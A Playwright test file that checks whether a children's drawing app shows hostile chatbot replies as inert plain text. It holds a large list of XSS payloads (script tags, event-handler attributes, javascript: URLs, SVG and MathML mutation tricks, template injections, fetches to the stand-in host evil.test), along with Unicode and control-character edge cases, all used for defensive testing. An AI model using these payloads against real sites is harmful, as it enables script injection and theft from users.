// Hostile chat replies: markup, scripts, event-handler attributes, very long text, control
// characters and emoji floods, each served by the chat service as Pimble's answer. Every one
// must show as plain text (exactly the cleaned reply), create no element, run no script,
// fetch nothing, stay inside the screen, and come back the same from the stored history.

import { afterAll, describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { closeBrowser, entrancesPlayed, openApp, shot } from './harness';
import { fakeSpeech } from './fakes';
import { cleanForSpeech } from '../src/speech/speech';
import { replyMaxChars } from '../src/chat/client';
import { drawItLabel, lessonOfReply } from '../src/chat/reply-buttons';

/** Each reply's "Let's draw it!" button: the lesson it opens, every attribute it carries, its label. */
const drawButtons = (page: Page) =>
  page.$$eval('.chat-list .msg-row.bot', (rows) =>
    rows.map((row) => {
      const buttons = [...row.querySelectorAll('button')].filter((b) => !b.classList.contains('msg-say'));
      return buttons.map((b) => ({ label: b.textContent, attributes: [...b.attributes].map((a) => a.name).sort(), lesson: b.getAttribute('data-lesson') }));
    }),
  );

/** What the app itself puts under each shown bubble: the lesson its text names, and nothing else. */
async function expectOwnButtons(page: Page): Promise<void> {
  const texts = await page.$$eval('.chat-list .msg-row.bot .msg', (els) => els.map((e) => e.textContent ?? ''));
  const expected = texts.map((t) => {
    const lesson = lessonOfReply(t);
    return lesson ? [{ label: drawItLabel, attributes: ['class', 'data-lesson'], lesson }] : [];
  });
  expect(await drawButtons(page)).toEqual(expected);
}

afterAll(closeBrowser);

// Each one calls __pwned() if it ever runs, or fetches from a host that does not exist.
const markup: string[] = [
  '<script>__pwned()</script>',
  '<script src="http://evil.test/x.js"></script>',
  '<img src=x onerror=__pwned()>',
  '<img src="x" onerror="__pwned()">',
  '<IMG SRC=JaVaScRiPt:__pwned()>',
  '<img src=x:x onerror=&#x5f;&#x5f;pwned()>',
  '<img src="http://evil.test/track.png">',
  '<svg onload=__pwned()>',
  '<svg><script>__pwned()</script></svg>',
  '<svg><animate onbegin=__pwned() attributeName=x dur=1s>',
  '<svg><foreignObject><img src=x onerror=__pwned()></foreignObject></svg>',
  '<svg><a xlink:href="javascript:__pwned()"><text x=20 y=20>tap</text></a></svg>',
  '<iframe src="javascript:__pwned()"></iframe>',
  '<iframe srcdoc="<script>parent.__pwned()</script>"></iframe>',
  '<object data="javascript:__pwned()"></object>',
  '<embed src="javascript:__pwned()">',
  '<a href="javascript:__pwned()">tap me</a>',
  '<body onload=__pwned()>',
  '<details open ontoggle=__pwned()>',
  '<input autofocus onfocus=__pwned()>',
  '<video><source onerror=__pwned()></video>',
  '<audio src=x onerror=__pwned()>',
  '<marquee onstart=__pwned()>hi</marquee>',
  '<math><mtext><table><mglyph><style><img src=x onerror=__pwned()>',
  '<math href="javascript:__pwned()">x</math>',
  "<style>@import 'http://evil.test/x.css';</style>",
  '<link rel=stylesheet href="http://evil.test/x.css">',
  '<meta http-equiv="refresh" content="0;url=http://evil.test/">',
  '<base href="http://evil.test/">',
  '<form action="http://evil.test/"><button>Go</button></form>',
  '<template><img src=x onerror=__pwned()></template>',
  '<noscript><p title="</noscript><img src=x onerror=__pwned()>">',
  '<!--<img src=x onerror=__pwned()>-->',
  '<![CDATA[<script>__pwned()</script>]]>',
  '"><script>__pwned()</script>',
  "'><img src=x onerror=__pwned()>",
  '</div></div><img src=x onerror=__pwned()>',
  '<scr<script>ipt>__pwned()</scr</script>ipt>',
  '<xmp><img src=x onerror=__pwned()></xmp>',
  '<textarea><img src=x onerror=__pwned()></textarea>',
  '<div style="position:fixed;inset:0;background:red;z-index:99999">covered</div>',
  '<b>bold</b> <i>italic</i> <u>underlined</u>',
  '&lt;script&gt;__pwned()&lt;/script&gt;',
  '&#60;img src=x onerror=__pwned()&#62;',
  'javascript:__pwned()',
  'data:text/html,<script>__pwned()</script>',
  "{{constructor.constructor('__pwned()')()}}",
  '${__pwned()}',
  '<% __pwned() %>',
  '[tap](javascript:__pwned())',
  '![x](http://evil.test/x.png)',
];

const controls: string[] = Array.from({ length: 32 }, (_, c) => `Hello${String.fromCharCode(c)}world`).concat([
  'Hello\u007fworld',
  'Hello\u0085world',
]);

const unicodeTricks: string[] = [
  '\u202eevil.exe\u202c is a drawing',
  '\u2066left\u2069 \u2067right\u2069 \u2068first\u2069',
  'zero\u200bwidth\u200c\u200djoin\ufeff',
  'lone \ud800 high and \udfff low surrogates',
  'Z\u0351\u0352\u0353\u0354\u0355\u0356\u0357\u0358a\u0300\u0301\u0302\u0303\u0304l\u0305\u0306\u0307\u0308g\u0309o'.repeat(40),
  'مرحبا! دعنا نرسم قطة',
  '𝕯𝖗𝖆𝖜 𝖆 𝖉𝖗𝖆𝖌𝖔𝖓',
  '\u2028line\u2029paragraph',
  '\r\n\r\nlots of\n\n\n\nblank\n\n\nlines\r\r',
  '\t\ttabs\t\tand\u00a0\u00a0nbsp',
];

const emojiFloods: string[] = [
  '🎨'.repeat(1000),
  '👨‍👩‍👧‍👦'.repeat(300),
  '🇮🇳🇬🇧🇺🇸'.repeat(200),
  '👍🏽👍🏿👋🏻'.repeat(200),
  '1️⃣2️⃣#️⃣*️⃣'.repeat(100),
  `Let us draw ${'🐱🐶🦄'.repeat(150)} together!`,
  '❤️‍🔥🫠🥹'.repeat(200),
  '🐉',
];

// A hundred thousand letters without a space: the app cuts a reply to 2,000 characters,
// so the bubble never takes seconds to lay out.
const longTexts: string[] = [
  'A'.repeat(100_000),
  'draw '.repeat(12_000),
  '<b>'.repeat(30_000),
  'x\n'.repeat(5_000),
  `${'supercalifragilistic'.repeat(500)} end`,
];

// Replies that name a subject around markup, some dressed up as the app's own button: the one
// "Let's draw it!" under them is made by the app from the catalog, never from their markup.
const namingMarkup: string[] = [
  '<button class="msg-draw" data-lesson="cat.0.0" onclick="__pwned()">Let\'s draw it!</button> Want to draw a cat?',
  'Want to draw a unicorn? <a class="btn pink msg-draw" href="javascript:__pwned()">Let\'s draw it!</a>',
  '<img src=x onerror=__pwned()> Can you draw a Lion with a Party Hat on a Starry Night?',
  'Let\'s draw it! data-lesson="../../evil" <b>dragon</b>',
  '<div class="msg-row bot"><div class="msg">fake bubble</div><button class="msg-draw">Let\'s draw it!</button></div> owl',
];

const oddValues: string[] = ['__proto__', 'constructor', 'toString', '{"reply":"nested"}', 'null', 'undefined', '0', '-', '.'];

// The child's side of each exchange: the markup goes in as the typed question too.
interface Exchange {
  question: string;
  reply: string;
}

const exchanges: Exchange[] = [
  ...markup.map((m, i) => ({ question: `#${i} ${m}`, reply: m })),
  ...markup.map((m, i) => ({ question: `#${i + markup.length}`, reply: `Sure! ${m} Have fun drawing!` })),
  ...markup.map((m, i) => ({ question: `#${i + 2 * markup.length}`, reply: `**${m}**\n> ${m}` })),
  ...[...controls, ...unicodeTricks, ...emojiFloods, ...longTexts, ...namingMarkup, ...oddValues].map((reply, i) => ({
    question: `#${i + 3 * markup.length}`,
    reply,
  })),
];

// Catches any element from a reply, wherever it lands, and anything that manages to run.
const traps = (): void => {
  const w = window as unknown as { __pwned: () => void; __runs: number; __foreign: string[] };
  w.__runs = 0;
  w.__foreign = [];
  w.__pwned = () => {
    w.__runs += 1;
  };
  // Reply markup would land in the message list; a reply's attributes would carry its marks.
  const foreignTags = new Set(['SCRIPT', 'IMG', 'IFRAME', 'OBJECT', 'EMBED', 'A', 'STYLE', 'LINK', 'META', 'BASE', 'FORM',
    'TEMPLATE', 'NOSCRIPT', 'VIDEO', 'AUDIO', 'SOURCE', 'MARQUEE', 'DETAILS', 'MATH', 'XMP', 'TEXTAREA', 'B', 'I', 'U']);
  const isForeign = (el: Element): boolean =>
    [...el.attributes].some((a) => /pwned|evil\.test|javascript:/i.test(a.value)) ||
    (el.tagName === 'SCRIPT' && /pwned/.test(el.textContent ?? '')) ||
    (foreignTags.has(el.tagName.toUpperCase()) && !!el.closest('.chat-list .msg') && !el.closest('.typing'));
  new MutationObserver((records) => {
    for (const r of records) {
      for (const node of r.addedNodes) {
        if (!(node instanceof Element)) continue;
        for (const el of [node, ...node.querySelectorAll('*')]) if (isForeign(el)) w.__foreign.push(el.outerHTML.slice(0, 80));
      }
    }
  }).observe(document, { childList: true, subtree: true });
};

const init = `(${fakeSpeech.toString()})(); (${traps.toString()})();`;

interface Bubble {
  text: string;
  elements: number;
  right: number;
}

const bubbles = (page: Page, side: 'me' | 'bot') =>
  page.$$eval(
    `.chat-list .msg-row.${side}:not(.typing) .msg`,
    (els) => els.map((e) => ({ text: e.textContent ?? '', elements: e.childElementCount, right: e.getBoundingClientRect().right })),
  ) as Promise<Bubble[]>;

/** What the page has caught: script runs, foreign elements, and whether it scrolls sideways. */
const caught = (page: Page) =>
  page.evaluate(() => {
    const w = window as unknown as { __runs: number; __foreign: string[] };
    return { runs: w.__runs, foreign: w.__foreign, sideways: document.documentElement.scrollWidth > innerWidth };
  });

const same = (a: string) => a.toWellFormed();

/** What the chat shows for a reply: cut, then cleaned; one that cleans to nothing gets Pimble's own answer. */
const ownAnswer = '(Pimble’s own answer)';
function expectedBubble(reply: string): string {
  const cut = reply.length > replyMaxChars ? Array.from(reply).slice(0, replyMaxChars).join('') : reply;
  return same(cleanForSpeech(cut)) || ownAnswer;
}

/** Resolves once the chat shows `n` of Pimble's bubbles, seen as the list changes. */
const botBubbles = (page: Page, n: number) =>
  page.evaluate(
    (want) =>
      new Promise<void>((done, fail) => {
        const list = document.querySelector('.chat-list')!;
        const enough = () => list.querySelectorAll('.msg-row.bot:not(.typing)').length >= want;
        if (enough()) return done();
        const late = setTimeout(() => fail(new Error('not there after 30 s')), 30_000);
        const watch = new MutationObserver(() => {
          if (!enough()) return;
          watch.disconnect();
          clearTimeout(late);
          done();
        });
        watch.observe(list, { childList: true, subtree: true, attributes: true, attributeFilter: ['class'] });
      }),
    n,
  );

describe('hostile chat replies', () => {
  it(`shows all ${exchanges.length} as plain text, runs nothing, makes no element, and keeps them so after a restart`, async () => {
    expect(exchanges.length).toBeGreaterThanOrEqual(200);
    const app = await openApp({
      initScript: init,
      beforeLoad: async (page) => {
        await page.route('**/api/chat', async (route) => {
          const question: string = (route.request().postDataJSON() as { messages: Array<{ content: string }> }).messages.at(-1)!.content;
          const index = Number(/^#(\d+)/.exec(question)?.[1]);
          await route.fulfill({
            status: 200,
            contentType: 'application/json',
            body: JSON.stringify({ reply: exchanges[index].reply }),
          });
        });
      },
    });
    const { page } = app;
    await page.tap('#nav [data-t="chumlet"]');
    await page.waitForSelector('.chat .chat-composer');

    const field = page.locator('.chat-field');
    for (const [i, { question }] of exchanges.entries()) {
      await field.fill(question);
      await page.keyboard.press('Enter');
      // The greeting is bubble 0; this reply is bubble i + 1.
      await botBubbles(page, i + 2).catch((err: Error) => {
        throw new Error(`no reply shown for ${JSON.stringify(exchanges[i].reply).slice(0, 60)}: ${err.message}`);
      });
    }
    // Once popped in, a bubble keeps no animation: one that held its end would keep a layer of its
    // own, and a long chat hundreds of them.
    await entrancesPlayed(page);
    expect(await page.$$eval('.chat-list .msg-row', (rows) => rows.filter((r) => r.getAnimations().length > 0).length)).toBe(0);

    const mine = await bubbles(page, 'me');
    const bots = (await bubbles(page, 'bot')).slice(1);
    expect(mine.map((b) => b.text)).toEqual(exchanges.map((e) => e.question));
    const expected = exchanges.map((e) => expectedBubble(e.reply));
    expect(bots.map((b, i) => (expected[i] === ownAnswer && b.text.trim() ? ownAnswer : same(b.text)))).toEqual(expected);
    expect([...mine, ...bots].filter((b) => b.elements > 0)).toEqual([]);
    const width = page.viewportSize()!.width;
    expect(Math.max(...[...mine, ...bots].map((b) => b.right))).toBeLessThanOrEqual(width);
    expect(await caught(page)).toEqual({ runs: 0, foreign: [], sideways: false });
    await expectOwnButtons(page);
    const named = (await drawButtons(page)).flat().map((b) => b.lesson);
    expect(named).toEqual(expect.arrayContaining(['cat.0.0', 'lion.1.2', 'dragon.0.0', 'owl.0.0']));
    await shot(page, 'hostile-replies');

    // The stored history (its last 40 entries) shows the same way after a restart.
    const stored = await page.evaluate(() => (JSON.parse(localStorage.getItem('zorbly.v1') ?? '{}') as { chat: Array<{ t: string }> }).chat);
    expect(stored).toHaveLength(40);
    await page.reload();
    await page.waitForSelector('#nav [data-t]');
    await page.tap('#nav [data-t="chumlet"]');
    await page.waitForSelector('.chat .chat-composer');
    const again = [...(await bubbles(page, 'me')), ...(await bubbles(page, 'bot'))];
    expect(again).toHaveLength(40);
    expect(again.filter((b) => b.elements > 0)).toEqual([]);
    const shownAgain = new Set(again.map((b) => same(b.text)));
    expect(stored.filter((m) => !shownAgain.has(same(m.t)))).toEqual([]);
    expect(await caught(page)).toEqual({ runs: 0, foreign: [], sideways: false });
    await expectOwnButtons(page);

    expect(app.problems).toEqual([]);
    await app.close();
  }, 180_000);

  it('in voice mode, the overlay shows the worst of them as plain text in its caption', async () => {
    const worst = markup.slice(0, 14);
    const app = await openApp({
      initScript: init,
      beforeLoad: async (page) => {
        await page.route('**/api/chat', async (route) => {
          const question: string = (route.request().postDataJSON() as { messages: Array<{ content: string }> }).messages.at(-1)!.content;
          const reply = worst[Number(/^#(\d+)/.exec(question)?.[1])];
          await route.fulfill({ status: 200, contentType: 'application/json', body: JSON.stringify({ reply }) });
        });
      },
    });
    const { page } = app;
    await page.tap('#nav [data-t="chumlet"]');
    await page.waitForSelector('.chat .chat-composer');
    await page.evaluate(() => ((window as unknown as { __nextHeard: string }).__nextHeard = '#0'));
    await page.tap('.chat .chat-mic');
    for (const [i, reply] of worst.entries()) {
      // Each turn hears the next question; the caption then shows its reply.
      await page.waitForFunction((text) => document.querySelector('.voice .voice-cap')?.textContent === text, cleanForSpeech(reply));
      await page.evaluate((next) => ((window as unknown as { __nextHeard: string }).__nextHeard = next), `#${i + 1}`);
      expect(await page.$eval('.voice .voice-cap', (el) => el.childElementCount)).toBe(0);
    }
    expect(await caught(page)).toEqual({ runs: 0, foreign: [], sideways: false });
    await page.tap('.voice .voice-close');
    await page.waitForSelector('.voice', { state: 'detached' });
    expect(app.problems).toEqual([]);
    await app.close();
  });
});
